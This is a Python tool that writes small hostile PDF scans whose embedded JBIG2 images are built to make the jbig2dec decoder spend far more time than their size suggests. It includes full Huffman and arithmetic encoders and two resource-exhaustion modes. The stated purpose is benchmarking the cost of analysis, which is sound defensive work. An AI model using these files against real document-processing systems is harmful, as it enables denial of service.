#!/usr/bin/env python3
"""Writes small hostile PDF scans whose JBIG2 image costs its decoder far more
time than its size and its regions suggest, to measure what one analysis of
such a file costs (scripts/jbig2-bomb-bench.sh runs them).

  text     A Huffman-coded symbol dictionary holds one all-white symbol a
           little wider than the page and taller than it by the instance
           count (its MMR rows are one bit each); a Huffman-coded text region
           as large as the page draws it once per strip, one row lower each
           time, so that every instance covers the whole region. An instance
           is 13 bits (strip step, first S, symbol ID, end of strip); each
           costs jbig2dec a pass over the region's bytes. The symbol is held
           twice while its dictionary is decoded, which bounds the count by
           jbig2dec's memory cap (about 180000 at the default page).

  symbols  Arithmetic-coded symbol dictionaries, each with one all-white
           symbol of about --symbol-pixels pixels that exports nothing:
           jbig2dec decodes every pixel of a symbol (no typical prediction in
           a dictionary) and frees it when the dictionary is done, so its
           memory stays bounded while the time grows with the dictionary
           count. A one-row text region of no instances is the page's region.

Standard library only. The page is 600 dpi; the JBIG2 data is the PDF's
embedded stream (no globals). With --drawings N the page draws the image N
times, as slices one under the other: a file that costs N decodings where
each drawing is decoded again.

  scripts/jbig2-bomb.py text OUT.pdf [--instances N] [--width W --height H]
  scripts/jbig2-bomb.py symbols OUT.pdf [--dictionaries K] [--symbol-pixels P]
  ... [--drawings N]
"""
import argparse
import os
import struct
import sys
import tempfile


class BitWriter:
    """Bits, most significant first, as JBIG2's Huffman and MMR data hold them."""

    def __init__(self):
        self.out = bytearray()
        self.acc = 0
        self.n = 0

    def bits(self, value, count):
        for i in range(count - 1, -1, -1):
            self.acc = (self.acc << 1) | ((value >> i) & 1)
            self.n += 1
            if self.n == 8:
                self.out.append(self.acc)
                self.acc = 0
                self.n = 0

    def code(self, bitstring):
        for c in bitstring:
            self.bits(1 if c == "1" else 0, 1)

    def align(self):
        if self.n:
            self.bits(0, 8 - self.n)

    def data(self):
        self.align()
        return bytes(self.out)


class HuffmanTable:
    """A JBIG2 Huffman table as lines (prefix length, range length, range
    low), the last but one (or but two, with an out-of-band line last) being
    the lower range and the one after it the upper range. Prefixes are
    assigned in order of length, then of line, as the decoder builds them."""

    def __init__(self, lines, oob):
        self.lines = lines
        self.oob = oob
        n = len(lines)
        self.low = n - (3 if oob else 2)
        self.high = self.low + 1
        maxlen = max(p for p, _, _ in lines)
        count = [0] * (maxlen + 1)
        for p, _, _ in lines:
            count[p] += 1
        count[0] = 0
        self.prefix = [None] * n
        first = 0
        for length in range(1, maxlen + 1):
            first = (first + count[length - 1]) << 1
            code = first
            for i, (p, _, _) in enumerate(lines):
                if p == length:
                    self.prefix[i] = format(code, "0%db" % length)
                    code += 1

    def put(self, w, value):
        for i, (p, rangelen, low) in enumerate(self.lines):
            if p == 0 or (self.oob and i == len(self.lines) - 1):
                continue
            if i == self.low:
                if value <= low:
                    w.code(self.prefix[i])
                    w.bits(low - value, 32)
                    return
            elif i == self.high:
                if value >= low:
                    w.code(self.prefix[i])
                    w.bits(value - low, 32)
                    return
            elif low <= value < low + (1 << rangelen):
                w.code(self.prefix[i])
                w.bits(value - low, rangelen)
                return
        raise ValueError("value %d has no code in this table" % value)

    def put_oob(self, w):
        w.code(self.prefix[len(self.lines) - 1])


# The standard tables used here (ITU T.88, Annex B), lines as above.
TABLE_B1 = HuffmanTable([(1, 4, 0), (2, 8, 16), (3, 16, 272), (0, 32, -1), (3, 32, 65808)], False)
TABLE_B2 = HuffmanTable([(1, 0, 0), (2, 0, 1), (3, 0, 2), (4, 3, 3), (5, 6, 11), (0, 32, -1), (6, 32, 75),
                         (6, 0, 0)], True)
TABLE_B4 = HuffmanTable([(1, 0, 1), (2, 0, 2), (3, 0, 3), (4, 3, 4), (5, 6, 12), (0, 32, -1), (5, 32, 76)], False)
TABLE_B6 = HuffmanTable([(5, 10, -2048), (4, 9, -1024), (4, 8, -512), (4, 7, -256), (5, 6, -128), (5, 5, -64),
                         (4, 5, -32), (2, 7, 0), (3, 7, 128), (3, 8, 256), (4, 9, 512), (4, 10, 1024),
                         (6, 32, -2049), (6, 32, 2048)], False)
TABLE_B8 = HuffmanTable([(8, 3, -15), (9, 1, -7), (8, 1, -5), (9, 0, -3), (7, 0, -2), (4, 0, -1), (2, 1, 0),
                         (5, 0, 2), (6, 0, 3), (3, 4, 4), (6, 1, 20), (4, 4, 22), (4, 5, 38), (5, 6, 70),
                         (5, 7, 134), (6, 7, 262), (7, 8, 390), (6, 10, 646), (9, 32, -16), (9, 32, 1670),
                         (2, 0, 0)], True)
TABLE_B11 = HuffmanTable([(1, 0, 1), (2, 1, 2), (4, 0, 4), (4, 1, 5), (5, 1, 7), (5, 2, 9), (6, 2, 13),
                          (7, 2, 17), (7, 3, 21), (7, 4, 29), (7, 5, 45), (7, 6, 77), (0, 32, -1),
                          (7, 32, 141)], False)


class MQEncoder:
    """JBIG2's arithmetic (MQ) encoder over named contexts, with a fast path
    for long runs of one context's more probable symbol."""

    # Qe, next index after the more / less probable symbol, switch.
    TABLE = [
        (0x5601, 1, 1, 1), (0x3401, 2, 6, 0), (0x1801, 3, 9, 0), (0x0AC1, 4, 12, 0), (0x0521, 5, 29, 0),
        (0x0221, 38, 33, 0), (0x5601, 7, 6, 1), (0x5401, 8, 14, 0), (0x4801, 9, 14, 0), (0x3801, 10, 14, 0),
        (0x3001, 11, 17, 0), (0x2401, 12, 18, 0), (0x1C01, 13, 20, 0), (0x1601, 29, 21, 0), (0x5601, 15, 14, 1),
        (0x5401, 16, 14, 0), (0x5101, 17, 15, 0), (0x4801, 18, 16, 0), (0x3801, 19, 17, 0), (0x3401, 20, 18, 0),
        (0x3001, 21, 19, 0), (0x2801, 22, 19, 0), (0x2401, 23, 20, 0), (0x2201, 24, 21, 0), (0x1C01, 25, 22, 0),
        (0x1801, 26, 23, 0), (0x1601, 27, 24, 0), (0x1401, 28, 25, 0), (0x1201, 29, 26, 0), (0x1101, 30, 27, 0),
        (0x0AC1, 31, 28, 0), (0x09C1, 32, 29, 0), (0x08A1, 33, 30, 0), (0x0521, 34, 31, 0), (0x0441, 35, 32, 0),
        (0x02A1, 36, 33, 0), (0x0221, 37, 34, 0), (0x0141, 38, 35, 0), (0x0111, 39, 36, 0), (0x0085, 40, 37, 0),
        (0x0049, 41, 38, 0), (0x0025, 42, 39, 0), (0x0015, 43, 40, 0), (0x0009, 44, 41, 0), (0x0005, 45, 42, 0),
        (0x0001, 45, 43, 0), (0x5601, 46, 46, 0),
    ]

    def __init__(self):
        self.a = 0x8000
        self.c = 0
        self.ct = 12
        self.b = 0              # the byte held back: it may still take a carry
        self.started = False    # the first byte held back is the coder's start, not data
        self.out = bytearray()
        self.state = {}         # context: [index, more probable symbol]

    def _emit(self):
        if self.started:
            self.out.append(self.b)
        self.started = True

    def _byteout(self):
        if self.b == 0xFF:
            stuffed = True
        elif not self.c & 0x8000000:
            stuffed = False
        else:
            self.b += 1
            stuffed = self.b == 0xFF
            if stuffed:
                self.c &= 0x7FFFFFF
        self._emit()
        # A carry (bit 27 of C) has gone into the byte before.
        if stuffed:
            self.b = (self.c >> 20) & 0xFF
            self.c &= 0xFFFFF
            self.ct = 7
        else:
            self.b = (self.c >> 19) & 0xFF
            self.c &= 0x7FFFF
            self.ct = 8

    def encode(self, cx, bit):
        st = self.state.setdefault(cx, [0, 0])
        qe, nmps, nlps, switch = self.TABLE[st[0]]
        self.a -= qe
        if bit == st[1]:
            if self.a & 0x8000:
                self.c += qe
                return
            if self.a < qe:
                self.a = qe
            else:
                self.c += qe
            st[0] = nmps
        else:
            if self.a < qe:
                self.c += qe
            else:
                self.a = qe
            if switch:
                st[1] = 1 - st[1]
            st[0] = nlps
        while True:
            self.a <<= 1
            self.c <<= 1
            self.ct -= 1
            if self.ct == 0:
                self._byteout()
            if self.a & 0x8000:
                break

    def encode_run(self, cx, bit, count):
        """count times bit in context cx, in batches once the context holds
        bit as its more probable symbol at the last, steady index."""
        while count > 0:
            st = self.state.setdefault(cx, [0, 0])
            if st[0] != 45 or st[1] != bit:
                self.encode(cx, bit)
                count -= 1
                continue
            # At index 45 (Qe 1) each such symbol takes 1 from A and adds 1
            # to C while A stays at 0x8000 or above.
            quiet = min(count, self.a - 0x8000 - 1)
            if quiet > 0:
                self.a -= quiet
                self.c += quiet
                count -= quiet
            if count > 0:
                self.encode(cx, bit)
                count -= 1

    def flush(self):
        """The data, ended with its marker 0xFF 0xAC."""
        top = self.c + self.a
        self.c |= 0xFFFF
        if self.c >= top:
            self.c -= 0x8000
        self.c <<= self.ct
        self._byteout()
        self.c <<= self.ct
        self._byteout()
        self._emit()
        if self.b != 0xFF:
            self.out.append(0xFF)
        self.out.append(0xAC)
        return bytes(self.out)


def put_integer(mq, name, value):
    """An arithmetic-coded integer (IAx) in the 512 contexts of `name`;
    None is out of band."""
    sign = 1 if value is None or value < 0 else 0  # out of band: negative zero
    v = 0 if value is None else abs(value)
    for prefix, nbits, low in (([0], 2, 0), ([1, 0], 4, 4), ([1, 1, 0], 6, 20), ([1, 1, 1, 0], 8, 84),
                               ([1, 1, 1, 1, 0], 12, 340), ([1, 1, 1, 1, 1], 32, 4436)):
        if low <= v < low + (1 << nbits):
            bits = [sign] + prefix + [(v - low) >> k & 1 for k in range(nbits - 1, -1, -1)]
            break
    else:
        raise ValueError("integer %d out of range" % value)
    prev = 1
    for bit in bits:
        mq.encode((name, prev), bit)
        prev = (prev << 1) | bit if prev < 256 else (((prev << 1) | bit) & 511) | 256


def be32(v):
    return struct.pack(">I", v & 0xFFFFFFFF)


def segment(number, kind, data, referred=(), page=1):
    """A segment header (short forms) and its data."""
    if len(referred) > 4:
        raise ValueError("at most four referred-to segments here")
    head = be32(number) + bytes([kind, len(referred) << 5])
    size = 1 if number <= 256 else 2 if number <= 65536 else 4
    for r in referred:
        head += r.to_bytes(size, "big")
    return head + bytes([page]) + be32(len(data)) + data


def page_information(width, height):
    return be32(width) + be32(height) + be32(0) + be32(0) + b"\0" + b"\0\0"


def region_information(width, height, x=0, y=0):
    return be32(width) + be32(height) + be32(x & 0xFFFFFFFF) + be32(y & 0xFFFFFFFF) + b"\0"


def huffman_symbol_dictionary(symbol_width, symbol_height, black=False):
    """A Huffman-coded dictionary of one all-white symbol, exported, whose
    bitmap is MMR-coded: each all-white row is one vertical-0 code. A black
    symbol is stored uncompressed instead."""
    w = BitWriter()
    TABLE_B4.put(w, symbol_height)  # height class delta
    TABLE_B2.put(w, symbol_width)   # width delta of the class's one symbol
    TABLE_B2.put_oob(w)             # end of the height class
    if black:
        mmr = b"\xff" * (((symbol_width + 7) // 8) * symbol_height)
        TABLE_B1.put(w, 0)          # size 0: uncompressed
    else:
        mmr = b"\xff" * ((symbol_height + 7) // 8)
        TABLE_B1.put(w, len(mmr))   # the collective bitmap's size
    w.align()
    head = w.data()
    w = BitWriter()
    TABLE_B1.put(w, 0)              # a run of no symbol not exported,
    TABLE_B1.put(w, 1)              # then a run of one exported
    flags = 0x0001                  # SDHUFF; tables B.4, B.2, B.1, B.1
    return struct.pack(">H", flags) + be32(1) + be32(1) + head + mmr + w.data()


def huffman_text_region(width, height, instances, first_t, first_s, xor=False):
    """A Huffman-coded text region of one symbol drawn once per strip, the
    strips one row apart from first_t, each instance at S first_s."""
    w = BitWriter()
    # The symbol ID code: run code 1 has a 1-bit prefix, the others none;
    # the one symbol's ID code length is then 1 (run code 1), its code 0.
    for i in range(35):
        w.bits(1 if i == 1 else 0, 4)
    w.bits(0, 1)
    w.align()
    TABLE_B11.put(w, 1 - first_t)  # the first strip's T is -this + 1
    for k in range(instances):
        TABLE_B11.put(w, 1)                             # next strip, one row down
        TABLE_B6.put(w, first_s if k == 0 else 0)       # first S of the strip
        w.bits(0, 1)                                    # symbol 0
        TABLE_B8.put_oob(w)                             # end of the strip
    # SBHUFF, strips of one row, top-left reference corner, OR (or XOR).
    flags = 0x0001 | (1 << 4) | ((2 << 7) if xor else 0)
    huffman_flags = 0x0000  # tables B.6, B.8, B.11, B.14 (four times), B.1
    return (region_information(width, height) + struct.pack(">HH", flags, huffman_flags) + be32(instances) +
            w.data())


def text_bomb(width, height, instances, shift, black=False):
    """black: the symbol is black and the instances XOR it onto the region,
    which comes out all black for an odd count and all white for an even one
    when every instance covers the region (a check of their placement; the
    symbol is then stored uncompressed)."""
    symbol_width = width + shift
    symbol_height = height + instances - 1
    return (segment(0, 48, page_information(width, height)) +
            segment(1, 0, huffman_symbol_dictionary(symbol_width, symbol_height, black)) +
            segment(2, 6, huffman_text_region(width, height, instances, height - symbol_height, -shift, black), [1]) +
            segment(3, 49, b""))


# Generic region template 0 with its usual adaptive pixels (3,-1) (-3,-1)
# (2,-2) (-2,-2): every pixel of an all-white bitmap is decoded in context 0.
SDAT = bytes([3, 0xFF, 0xFD, 0xFF, 2, 0xFE, 0xFE, 0xFE])


def arithmetic_symbol_dictionary(symbol_width, symbol_height):
    """An arithmetic-coded dictionary of one all-white symbol that exports
    nothing."""
    mq = MQEncoder()
    put_integer(mq, "DH", symbol_height)
    put_integer(mq, "DW", symbol_width)
    mq.encode_run(("GB", 0), 0, symbol_width * symbol_height)
    put_integer(mq, "DW", None)  # end of the height class
    put_integer(mq, "EX", 1)     # one symbol not exported
    flags = 0x0000               # arithmetic, template 0, no refinement
    return struct.pack(">H", flags) + SDAT + be32(0) + be32(1) + mq.flush()


def arithmetic_empty_text_region(width):
    """A one-row text region of no instances (arithmetic coded): the page's
    region, drawing nothing."""
    mq = MQEncoder()
    put_integer(mq, "DT", 0)  # the strip T; no instance follows
    flags = 0x0010            # arithmetic, top-left corner, OR
    return region_information(width, 1) + struct.pack(">H", flags) + be32(0) + mq.flush()


def symbols_bomb(width, height, dictionaries, symbol_pixels):
    symbol_width = min(width, 4096)
    symbol_height = max(1, symbol_pixels // symbol_width)
    out = segment(0, 48, page_information(width, height))
    for d in range(dictionaries):
        out += segment(1 + d, 0, arithmetic_symbol_dictionary(symbol_width, symbol_height))
    # The region must name a dictionary that exports a symbol (jbig2dec
    # warns otherwise): one of a single white pixel, which it draws none of.
    out += segment(dictionaries + 1, 0, huffman_symbol_dictionary(1, 1))
    out += segment(dictionaries + 2, 6, arithmetic_empty_text_region(width), [dictionaries + 1])
    return out + segment(dictionaries + 3, 49, b"")


def pdf_of(jbig2, width, height, drawings=1):
    """A one-page PDF showing the JBIG2 data as a 600-dpi W x H image, drawn
    `drawings` times as slices of the page, one under the other."""
    pw, ph = width * 72.0 / 600.0, height * 72.0 / 600.0
    content = b"".join(b"q %.4f 0 0 %.4f 0 %.4f cm /Im0 Do Q\n" % (pw, ph, (drawings - 1 - k) * ph)
                       for k in range(drawings))

    def stream(entries, data):
        return b"<< " + entries + b" /Length %d >>\nstream\n" % len(data) + data + b"\nendstream"

    objects = [
        b"<< /Type /Catalog /Pages 2 0 R >>",
        b"<< /Type /Pages /Kids [3 0 R] /Count 1 >>",
        b"<< /Type /Page /Parent 2 0 R /MediaBox [0 0 %.4f %.4f] /Contents 4 0 R "
        b"/Resources << /XObject << /Im0 5 0 R >> >> >>" % (pw, ph * drawings),
        stream(b"", content),
        stream(b"/Type /XObject /Subtype /Image /Width %d /Height %d /ColorSpace /DeviceGray "
               b"/BitsPerComponent 1 /Filter /JBIG2Decode" % (width, height), jbig2),
    ]
    out = bytearray(b"%PDF-1.5\n%\xe2\xe3\xcf\xd3\n")
    offsets = []
    for i, o in enumerate(objects):
        offsets.append(len(out))
        out += b"%d 0 obj\n" % (i + 1) + o + b"\nendobj\n"
    xref = len(out)
    out += b"xref\n0 %d\n0000000000 65535 f \n" % (len(objects) + 1)
    for off in offsets:
        out += b"%010d 00000 n \n" % off
    out += b"trailer\n<< /Size %d /Root 1 0 R >>\nstartxref\n%d\n%%%%EOF\n" % (len(objects) + 1, xref)
    return bytes(out)


def write_file(path, data):
    """Through a temporary file in the same directory, renamed into place."""
    directory = os.path.dirname(os.path.abspath(path))
    fd, tmp = tempfile.mkstemp(dir=directory, prefix=".jbig2-bomb-")
    try:
        with os.fdopen(fd, "wb") as f:
            f.write(data)
        umask = os.umask(0)
        os.umask(umask)
        os.chmod(tmp, 0o666 & ~umask)
        os.replace(tmp, path)
    except BaseException:
        os.unlink(tmp)
        raise


def main():
    p = argparse.ArgumentParser(description=__doc__.split("\n\n")[0])
    sub = p.add_subparsers(dest="kind", required=True)
    t = sub.add_parser("text", help="a text region drawing one page-sized symbol many times")
    t.add_argument("--instances", type=int, default=20000, help="symbol instances (default 20000)")
    t.add_argument("--shift", type=int, default=3, choices=range(0, 8),
                   help="the symbol lies this many pixels left of the region, 0 for byte-aligned (default 3)")
    t.add_argument("--black", action="store_true",
                   help="a check of the placement, for small sizes: a black symbol XORed, so that the page is "
                        "black for an odd instance count and white for an even one")
    s = sub.add_parser("symbols", help="symbol dictionaries whose every pixel is arithmetic-decoded")
    s.add_argument("--dictionaries", type=int, default=8, help="dictionaries (default 8)")
    s.add_argument("--symbol-pixels", type=int, default=1 << 30,
                   help="pixels of each dictionary's symbol (default 2^30)")
    for q in (t, s):
        q.add_argument("out", help="the PDF to write")
        q.add_argument("--width", type=int, default=5400, help="page width in pixels (default 5400)")
        q.add_argument("--height", type=int, default=8000, help="page height in pixels (default 8000)")
        q.add_argument("--raw", help="also write the JBIG2 segments alone here (for jbig2dec -e)")
        q.add_argument("--drawings", type=int, default=1,
                       help="draw the image this many times, as slices of one page one under the other (default 1)")
    a = p.parse_args()
    if not (1 <= a.width <= 24000 and 1 <= a.height <= 24000):
        p.error("the page is 1 to 24000 pixels each way")
    if a.drawings < 1:
        p.error("--drawings is at least 1")
    if a.kind == "text":
        if a.instances < 1:
            p.error("--instances is at least 1")
        jbig2 = text_bomb(a.width, a.height, a.instances, a.shift, a.black)
    else:
        if a.dictionaries < 1 or a.symbol_pixels < 1:
            p.error("--dictionaries and --symbol-pixels are at least 1")
        jbig2 = symbols_bomb(a.width, a.height, a.dictionaries, a.symbol_pixels)
    write_file(a.out, pdf_of(jbig2, a.width, a.height, a.drawings))
    if a.raw:
        write_file(a.raw, jbig2)
    return 0


if __name__ == "__main__":
    sys.exit(main())
